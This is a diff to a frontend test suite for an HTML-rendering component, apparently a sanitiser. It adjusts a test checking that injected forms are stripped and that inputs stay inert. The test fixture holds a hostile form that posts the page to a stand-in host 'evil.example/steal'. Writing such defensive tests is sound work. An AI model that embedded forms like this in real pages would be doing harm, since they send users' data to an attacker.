@@ -164,15 +164,16 @@ describe('OrvaneHtml links', () => {
   });
 
   it.each([
-    { name: 'site content', ui: (html: string) => <OrvaneHtml html={html} /> },
-    { name: 'text someone wrote', ui: (html: string) => <OrvaneHtml html={html} plain /> },
-  ])('never draws a form of $name, which would post the app window away', ({ ui }) => {
+    // Site content draws no field it cannot act on; text someone wrote keeps its fields, inert.
+    { name: 'site content', ui: (html: string) => <OrvaneHtml html={html} />, fields: 0 },
+    { name: 'text someone wrote', ui: (html: string) => <OrvaneHtml html={html} plain />, fields: 1 },
+  ])('never draws a form of $name, which would post the app window away', ({ ui, fields }) => {
     renderHtml(
       ui(
         '<form action="https://evil.example/steal" target="_top"><input name="q" aria-label="q"><button>Go</button></form>',
       ),
     );
-    expect(screen.getByRole('textbox', { name: 'q' })).toBeInTheDocument();
+    expect(screen.queryAllByRole('textbox', { name: 'q' })).toHaveLength(fields);
     expect(document.querySelector('form')).toBeNull();
   });
 
